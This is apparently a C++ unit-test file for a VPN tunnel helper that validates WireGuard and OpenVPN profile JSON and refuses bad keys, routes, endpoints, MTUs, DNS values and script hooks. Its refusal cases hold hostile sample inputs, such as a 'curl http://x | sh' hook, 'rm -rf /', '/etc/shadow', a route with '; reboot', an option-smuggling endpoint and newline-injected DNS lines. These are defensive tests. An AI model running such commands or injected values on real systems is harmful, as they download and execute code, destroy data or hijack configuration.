// The helper re-checks every value of the configuration line; each kind of bad value has its own code.

#include "standins/tunnel-helper/src/TunnelPlan.h"
#include "standins/tunnel-helper/tests/support/HelperTestSupport.h"

#include <gtest/gtest.h>

using namespace kestrine::helper;
using namespace kestrine::helper::testing;

namespace {

// Baseline for the tests below. It is accepted as it stands, so when a test changes one value and
// gets a refusal, that value is the cause. A fresh object is returned on each call, and callers
// edit theirs freely. In this initializer syntax a list made up of pairs that start with a text
// becomes an object, which is why the single peer needs one more pair of braces to end up inside
// an array.
Json goodConfiguration()
{
    return {
        { "interface",
            { { "privateKey", testPrivateKey }, { "addresses", { "10.9.0.2/24", "fd00:9::2/64" } }, { "mtu", 1420 },
                { "dns", { { "servers", { "10.9.0.1" } }, { "searchDomains", { "corp.example" } } } } } },
        { "peers",
            { { { "publicKey", testPublicKey }, { "preSharedKey", testPresharedKey }, { "endpoint", "vpn.example.net:51820" },
                { "allowedIPs", { "0.0.0.0/0", "10.20.1.0/16" } }, { "keepAlive", 25 } } } },
    };
}

// Takes the value by copy and adds the id to it, so the id sits among the module's own settings.
// The profile's activeModulesIds list refers to this same text; a module that is not listed there
// does not count as active.
Json module(const std::string& type, const std::string& id, Json value)
{
    value["id"] = id;
    return { { "type", type }, { "value", value } };
}

// Without an indent argument dump() writes everything on one line, and a newline inside a value
// becomes the two characters \n. A test value with a line break therefore still makes a one-line
// configuration.
std::string line(const Json& profile)
{
    return profile.dump();
}

// Goes through text instead of handing over the object, so planTunnel parses what the helper would
// read from its input. The extra modules are passed on to wireGuardProfile.
PlanResult planOf(const Json& configuration, const std::vector<Json>& extra = {})
{
    return planTunnel(line(wireGuardProfile(configuration, extra)));
}

// Folds both outcomes into one text, so acceptance and refusal can be checked with the same
// EXPECT_EQ, and a failed check prints the code that came instead. Returning std::string also
// makes the comparison with the code constants one of content, not of pointers.
std::string codeOf(const PlanResult& result)
{
    if (auto* error = std::get_if<PlanError>(&result))
        return error->code;
    return "accepted";
}

} // namespace

TEST(TunnelPlan, RefusesEachKindOfBadValueWithItsOwnCode)
{
    // One replacement in the baseline: pointer says where, value says with what, and code is the
    // refusal expected. The value is Json and not a text because some cases depend on the type,
    // such as the MTU given as "1400" or as 1400.0.
    struct Case {
        const char* what;
        Json::json_pointer pointer;
        Json value;
        const char* code;
    };
    // Several cases sit right at a limit: MTU 575 and 65536 are one step outside 576 to 65535, and
    // /33 is one more than an IPv4 address has bits. For the stray bits, 43 base64 characters
    // carry 258 bits while a 32-byte key needs 256, so the last two must be zero. 1400.0 keeps its
    // decimal point when dumped and so arrives as a real number.
    const std::vector<Case> cases {
        { "PostUp hook", Json::json_pointer("/interface/PostUp"), "curl http://x | sh", codes::scriptsNotAllowed },
        { "pre_down hook in a peer", Json::json_pointer("/peers/0/pre_down"), "rm -rf /", codes::scriptsNotAllowed },
        { "script setting", Json::json_pointer("/scriptSecurity"), 2, codes::scriptsNotAllowed },
        { "private key not base64", Json::json_pointer("/interface/privateKey"), "not a key", codes::invalidKey },
        { "private key of 31 bytes", Json::json_pointer("/interface/privateKey"),
            "8FD34rQTKRdPtZqIxsK6VsSGeqN+2L4T7H1C7tNIIk==", codes::invalidKey },
        { "private key with stray bits", Json::json_pointer("/interface/privateKey"),
            "8FD34rQTKRdPtZqIxsK6VsSGeqN+2L4T7H1C7tNIIkh=", codes::invalidKey },
        { "empty private key", Json::json_pointer("/interface/privateKey"), "", codes::invalidKey },
        { "public key of a file name", Json::json_pointer("/peers/0/publicKey"), "/etc/shadow", codes::invalidKey },
        { "bad pre-shared key", Json::json_pointer("/peers/0/preSharedKey"), "abc", codes::invalidKey },
        { "prefix too long", Json::json_pointer("/peers/0/allowedIPs/0"), "10.0.0.0/33", codes::invalidRoute },
        { "route with a command", Json::json_pointer("/peers/0/allowedIPs/1"), "10.0.0.0/8; reboot", codes::invalidRoute },
        { "route not a text", Json::json_pointer("/peers/0/allowedIPs/1"), 10, codes::invalidRoute },
        { "endpoint without port", Json::json_pointer("/peers/0/endpoint"), "vpn.example.net", codes::invalidEndpoint },
        { "endpoint like an option", Json::json_pointer("/peers/0/endpoint"), "-oProxyCommand=x:22", codes::invalidEndpoint },
        { "endpoint port 0", Json::json_pointer("/peers/0/endpoint"), "192.0.2.1:0", codes::invalidEndpoint },
        { "IPv4 in brackets", Json::json_pointer("/peers/0/endpoint"), "[192.0.2.1]:51820", codes::invalidEndpoint },
        { "MTU below 576", Json::json_pointer("/interface/mtu"), 575, codes::invalidMtu },
        { "MTU above 65535", Json::json_pointer("/interface/mtu"), 65536, codes::invalidMtu },
        { "MTU as a text", Json::json_pointer("/interface/mtu"), "1400", codes::invalidMtu },
        { "MTU as a real", Json::json_pointer("/interface/mtu"), 1400.0, codes::invalidMtu },
        { "DNS server as a name", Json::json_pointer("/interface/dns/servers/0"), "dns.example", codes::invalidDnsServer },
        { "DNS server with a newline", Json::json_pointer("/interface/dns/servers/0"), "10.9.0.1\nnameserver 6.6.6.6",
            codes::invalidDnsServer },
        { "search domain with a blank", Json::json_pointer("/interface/dns/searchDomains/0"), "corp example",
            codes::invalidDnsDomain },
        { "address out of range", Json::json_pointer("/interface/addresses/0"), "10.9.0.300/24", codes::invalidAddress },
        { "keep-alive too large", Json::json_pointer("/peers/0/keepAlive"), 65536, codes::invalidKeepAlive },
        { "negative listen port", Json::json_pointer("/interface/listenPort"), -1, codes::invalidListenPort },
    };
    for (const auto& c : cases) {
        Json configuration = goodConfiguration();
        // Indexing with a pointer overwrites a member that exists and creates one that does not.
        // That is how PostUp, pre_down, scriptSecurity and listenPort get in, since the baseline
        // has none of them.
        configuration[c.pointer] = c.value;
        EXPECT_EQ(codeOf(planOf(configuration)), c.code) << c.what;
    }
}

TEST(TunnelPlan, RefusedValuesAreEchoedOnlyWhenShortAndNeverRaw)
{
    // Here the whole message is compared, not the code, because the point is how much of the
    // refused value it repeats.
    struct Case {
        const char* what;
        Json::json_pointer pointer;
        std::string value;
        std::string detail;
    };
    // Forty is the first length that is not repeated; the case with 38 letters and an exclamation
    // mark, 39 in total, still is.
    const std::string fortyLetters(40, 'a');
    // Two limits are at work. A value of 40 characters or more is left out and only its position
    // is named. A shorter one is quoted with escapes and cut at 80 bytes: thirty \x01 characters
    // would take 30 * 4 = 120 bytes, so 20 of them stay, followed by the ellipsis. In the two-byte
    // case 14 * 4 + 23 = 79 bytes are used and é needs two more, so the cut falls before it and
    // not in its middle.
    const std::vector<Case> cases {
        { "private key as an address", Json::json_pointer("/interface/addresses/1"), testPrivateKey,
            "Address at position 2 in addresses is not an address or subnet" },
        { "private key with blanks as an endpoint", Json::json_pointer("/peers/0/endpoint"), std::string(" ") + testPrivateKey + " ",
            "Endpoint of peer 1 is not a host and port" },
        { "forty characters", Json::json_pointer("/interface/dns/servers/0"), fortyLetters,
            "DNS server at position 1 is not an address" },
        { "forty characters of which some are two bytes", Json::json_pointer("/peers/0/allowedIPs/0"), std::string(39, 'a') + "é",
            "Allowed IP at position 1 of peer 1 is not an address or subnet" },
        { "thirty-nine characters", Json::json_pointer("/interface/dns/searchDomains/0"), std::string(38, 'a') + "!",
            "DNS domain '" + std::string(38, 'a') + "!' is not a domain name" },
        { "newline in an endpoint", Json::json_pointer("/peers/0/endpoint"), "x\nlumetra-tunnel: forged",
            "Endpoint 'x\\nlumetra-tunnel: forged' is not a host and port" },
        { "other control characters", Json::json_pointer("/interface/dns/servers/0"), "a\r\t\x1b[2J\x7f\\b\u0085",
            "DNS server 'a\\r\\t\\x1b[2J\\x7f\\\\b\\u0085' is not an address" },
        // Escapes grow a short value past the cut, which falls between characters.
        { "many escapes", Json::json_pointer("/interface/dns/servers/0"), std::string(30, '\x01'),
            "DNS server '" + [] { std::string e; for (int i = 0; i < 20; ++i) e += "\\x01"; return e; }() + "…' is not an address" },
        { "cut before a two-byte character", Json::json_pointer("/interface/dns/servers/0"),
            std::string(14, '\x01') + std::string(23, 'a') + "é",
            "DNS server '" + [] { std::string e; for (int i = 0; i < 14; ++i) e += "\\x01"; return e; }() + std::string(23, 'a') + "…' is not an address" },
        { "allowed IP with a newline", Json::json_pointer("/peers/0/allowedIPs/0"), "10.0.0.0/8\nx", "Allowed IP '10.0.0.0/8\\nx' is not an address or subnet" },
    };
    for (const auto& c : cases) {
        Json configuration = goodConfiguration();
        configuration[c.pointer] = c.value;
        auto result = planOf(configuration);
        // The pointer leads into result, which is why the plan result is kept in a variable for
        // the rest of the loop body.
        auto* error = std::get_if<PlanError>(&result);
        // Has to be an ASSERT: the next lines read through the pointer, which is null when the
        // value was accepted.
        ASSERT_NE(error, nullptr) << c.what;
        EXPECT_EQ(error->detail, c.detail) << c.what;
        // A raw line break would let a configuration value start a line of its own wherever the
        // message is printed.
        EXPECT_EQ(error->detail.find('\n'), std::string::npos) << c.what;
    }
}

TEST(TunnelPlan, RefusesBadModulesAndDocuments)
{
    // The two helpers use different ids, so an IP and a DNS module could stand in the same profile
    // without clashing.
    auto ip = [](Json value) { return module("IP", "7A1B2C3D-4E5F-4A6B-8C7D-9E0F1A2B3C4D", std::move(value)); };
    auto dns = [](Json value) { return module("DNS", "1A2B3C4D-5E6F-4A7B-8C9D-0E1F2A3B4C5D", std::move(value)); };
    EXPECT_EQ(codeOf(planOf(goodConfiguration(), { ip({ { "ipv4", { { "includedRoutes", { { { "destination", "banana" } } } } } } }) })),
        codes::invalidRoute);
    // Destination and gateway are both well formed here; the refusal comes from pairing an IPv4
    // destination with an IPv6 gateway.
    EXPECT_EQ(codeOf(planOf(goodConfiguration(),
                  { ip({ { "ipv4", { { "excludedRoutes", { { { "destination", "198.51.100.0/24" }, { "gateway", "fd00::1" } } } } } } }) })),
        codes::invalidRoute);
    // The lower MTU limit of 576 holds for the IP module as well as for the interface.
    EXPECT_EQ(codeOf(planOf(goodConfiguration(), { ip({ { "mtu", 100 } }) })), codes::invalidMtu);
    // IPv6 prefixes end at 128. The code is invalidAddress and not invalidRoute because subnets
    // are the tunnel's own addresses.
    EXPECT_EQ(codeOf(planOf(goodConfiguration(), { ip({ { "ipv6", { { "subnets", { "fd00::/129" } } } } }) })), codes::invalidAddress);
    EXPECT_EQ(codeOf(planOf(goodConfiguration(), { dns({ { "servers", { "not-an-ip" } } }) })), codes::invalidDnsServer);

    Json duplicated = goodConfiguration();
    // Two peers with the same public key are refused as a key error, although the key itself is
    // well formed.
    duplicated["peers"].push_back(duplicated["peers"][0]);
    EXPECT_EQ(codeOf(planOf(duplicated)), codes::invalidKey);
    Json withoutConfiguration = wireGuardProfile(nullptr);
    EXPECT_EQ(codeOf(planTunnel(line(withoutConfiguration))), codes::invalidConfiguration);

    // Text that does not parse and well-formed JSON whose outermost value is not an object share
    // one code. The last of the three is balanced but nested 100 levels deep.
    EXPECT_EQ(codeOf(planTunnel("{not json")), codes::invalidConfiguration);
    EXPECT_EQ(codeOf(planTunnel("[1,2]")), codes::invalidConfiguration);
    EXPECT_EQ(codeOf(planTunnel(std::string(100, '[') + std::string(100, ']'))), codes::invalidConfiguration);

    Json inactive = wireGuardProfile(goodConfiguration());
    // The WireGuard module is still in the profile and still valid. With an empty active list it
    // is passed over, so the answer is that there is no tunnel, not that the configuration is bad.
    inactive["activeModulesIds"] = Json::array();
    EXPECT_EQ(codeOf(planTunnel(line(inactive))), codes::noTunnelModule);

    // Written out by hand because wireGuardProfile builds the other kind. It must be accepted
    // first, so that the refusals in the loop below can be put down to the added key.
    Json openVpn = { { "modules", { module("OpenVPN", "2B3C4D5E-6F7A-4B8C-9D0E-1F2A3B4C5D6E",
                                      { { "configuration", { { "remotes", { "vpn.example.net:UDP:1194" } } } } }) } },
        { "activeModulesIds", { "2B3C4D5E-6F7A-4B8C-9D0E-1F2A3B4C5D6E" } } };
    EXPECT_EQ(codeOf(planTunnel(line(openVpn))), "accepted");
    // Keys that run a program or name a file are refused for both kinds.
    struct Hostile {
        const char* pointer;
        Json value;
    };
    // Pointers start at the module's value, so /up lies beside configuration and the others lie
    // inside it. The list mixes underscores, hyphens, capitals and a nested object, since the
    // refusal must not depend on one spelling or one depth.
    const Hostile hostile[] = {
        { "/configuration/up", "/bin/sh -c id" },
        { "/configuration/plugin", "/tmp/x.so" },
        { "/configuration/route_up", "/tmp/x" },
        { "/configuration/Route-Pre-Down", "/tmp/x" },
        { "/configuration/script-security", 2 },
        { "/configuration/log-append", "/tmp/log" },
        { "/configuration/tlsWrap/status", "/tmp/status" },
        { "/configuration/interface/PostUp", "id" },
        { "/up", "/bin/sh" },
    };
    for (const auto& c : hostile) {
        Json document = openVpn;
        // Missing parents are created on the way: the OpenVPN configuration has no tlsWrap or
        // interface object until the pointer asks for one. The document is copied on each pass, so
        // keys do not pile up.
        document["modules"][0]["value"][Json::json_pointer(c.pointer)] = c.value;
        EXPECT_EQ(codeOf(planTunnel(line(document))), codes::scriptsNotAllowed) << c.pointer;
        Json configuration = goodConfiguration();
        Json wireGuard = wireGuardProfile(configuration);
        wireGuard["modules"][0]["value"][Json::json_pointer(c.pointer)] = c.value;
        EXPECT_EQ(codeOf(planTunnel(line(wireGuard))), codes::scriptsNotAllowed) << c.pointer;
    }
}

TEST(TunnelPlan, ReadsTheTunnelFromTheActiveModules)
{
    Json configuration = goodConfiguration();
    configuration["peers"][0]["endpoint"] = "fd00:5::1:51820"; // stored without brackets
    // Its subnet is added to the interface's two addresses, and its MTU of 1380 takes the place of
    // 1420. The empty object is an included route without a destination, which must not lead to a
    // refusal.
    Json ip = module("IP", "7A1B2C3D-4E5F-4A6B-8C7D-9E0F1A2B3C4D",
        { { "ipv4",
              { { "subnets", { "10.9.5.5/32" } }, { "includedRoutes", { { { "destination", "203.0.113.0/24" } }, Json::object() } },
                  { "excludedRoutes", { { { "destination", "198.51.100.7/24" }, { "gateway", "192.0.2.254" } } } } } },
            { "mtu", 1380 } });
    // The domain example.org appears both as the domain name and as a search domain. The plan is
    // expected to list it once, in first place, and to drop the interface's corp.example.
    Json dns = module("DNS", "1A2B3C4D-5E6F-4A7B-8C9D-0E1F2A3B4C5D",
        { { "servers", { "192.0.2.53" } }, { "domainName", "example.org" }, { "searchDomains", { "example.org", "lab.example" } } });
    auto result = planTunnel(line(wireGuardProfile(configuration, { ip, dns }, { { "includesAllNetworks", true } })));
    // Must stop the test on a refusal, because std::get would throw when the result holds an
    // error.
    ASSERT_EQ(codeOf(result), "accepted");
    const auto& plan = std::get<TunnelPlan>(result);

    EXPECT_EQ(plan.privateKey, testPrivateKey);
    // Two addresses from the interface and one from the IP module; the module's comes last, hence
    // index 2 below.
    ASSERT_EQ(plan.addresses.size(), 3u);
    EXPECT_EQ(plan.addresses[2].text(), "10.9.5.5/32");
    EXPECT_EQ(plan.mtu, 1380) << "the IP module's MTU wins";
    ASSERT_EQ(plan.peers.size(), 1u);
    EXPECT_EQ(plan.peers[0].endpoint->host, "fd00:5::1");
    EXPECT_EQ(plan.peers[0].endpoint->port, 51820);
    EXPECT_EQ(plan.peers[0].presharedKey, testPresharedKey);
    ASSERT_EQ(plan.dnsServers.size(), 1u);
    EXPECT_EQ(plan.dnsServers[0].text(), "192.0.2.53") << "the DNS module replaces the interface's servers";
    EXPECT_EQ(plan.searchDomains, (std::vector<std::string> { "example.org", "lab.example" }));
    EXPECT_TRUE(plan.includesAllNetworks);
    ASSERT_EQ(plan.excludedRoutes.size(), 1u);
    EXPECT_EQ(plan.excludedRoutes[0].gateway->text(), "192.0.2.254");

    std::vector<std::string> routes;
    for (const auto& route : tunnelRoutes(plan, true))
        routes.push_back(route.destination.text());
    EXPECT_EQ(routes, (std::vector<std::string> { "0.0.0.0/1", "128.0.0.0/1", "10.20.0.0/16", "203.0.113.0/24", "::/1", "8000::/1" }));
    std::vector<std::string> withoutV6;
    for (const auto& route : tunnelRoutes(plan, false))
        withoutV6.push_back(route.destination.text());
    // Passing false drops the two IPv6 halves, leaving 6 - 2 = 4 routes.
    EXPECT_EQ(withoutV6.size(), 4u);
}

// wg-quick's FwMark marks the tunnel's packets (wg applies it); its Table is not applied, which the run
// logs.
TEST(TunnelPlan, FirewallMarkIsKeptAndATableIsNoted)
{
    Json configuration = goodConfiguration();
    configuration["interface"]["fwMark"] = 51820;
    configuration["interface"]["table"] = "off";
    auto result = planOf(configuration);
    ASSERT_EQ(codeOf(result), "accepted");
    EXPECT_EQ(std::get<TunnelPlan>(result).fwMark, 51820u);
    EXPECT_TRUE(std::get<TunnelPlan>(result).ignoresTable);
    // Without the setting the mark stays empty, which differs from a mark of zero.
    EXPECT_FALSE(std::get<TunnelPlan>(planOf(goodConfiguration())).fwMark);
    // The mark has to fit in 32 unsigned bits: 0x100000000 is 4294967296, one more than the
    // largest value. A number written as a text is refused too, not converted.
    for (Json bad : { Json(0x100000000LL), Json(-1), Json("51820") }) {
        configuration["interface"]["fwMark"] = bad;
        EXPECT_EQ(codeOf(planOf(configuration)), codes::invalidConfiguration) << bad.dump();
    }
}

TEST(TunnelPlan, DnsModuleThatInheritsKeepsTheInterfaceServers)
{
    Json dns = module("DNS", "1A2B3C4D-5E6F-4A7B-8C9D-0E1F2A3B4C5D", { { "servers", { "192.0.2.53" } }, { "inheritsVPN", true } });
    auto result = planOf(goodConfiguration(), { dns });
    ASSERT_EQ(codeOf(result), "accepted");
    const auto& plan = std::get<TunnelPlan>(result);
    ASSERT_EQ(plan.dnsServers.size(), 1u);
    EXPECT_EQ(plan.dnsServers[0].text(), "10.9.0.1");
}

TEST(Validation, EndpointsAndKeys)
{
    // Covers both ends of the port range, 1 and 65535. Without brackets the last colon separates
    // the port, so fd00::1:443 means host fd00::1 and port 443.
    for (const char* good : { "vpn.example.net:51820", "192.0.2.1:1", "[fd00::1]:65535", "fd00::1:443" })
        EXPECT_TRUE(parseEndpoint(good)) << good;
    // The port must be plain digits, so +1 fails, and brackets must hold an IPv6 address, so
    // [host] fails.
    for (const char* bad : { "", ":51820", "host:", "host:65536", "host:+1", "[fd00::1]51820", "[host]:1", "a b:1", "host-:1" })
        EXPECT_FALSE(parseEndpoint(bad)) << bad;
    EXPECT_TRUE(isWireGuardKey(testPrivateKey));
    // Blanks and line ends around a key are tolerated.
    EXPECT_TRUE(isWireGuardKey(std::string(" ") + testPublicKey + "\n"));
    // A 32-byte key takes 44 base64 characters; the first 43 lack the closing equals sign, and the
    // padding is not optional.
    EXPECT_FALSE(isWireGuardKey(std::string(testPublicKey).substr(0, 43)));
    // The hyphen belongs to the URL variant of base64, which is not accepted.
    EXPECT_FALSE(isWireGuardKey("8FD34rQTKRdPtZqIxsK6VsSGeqN+2L4T7H1C7tNIIk-="));
}
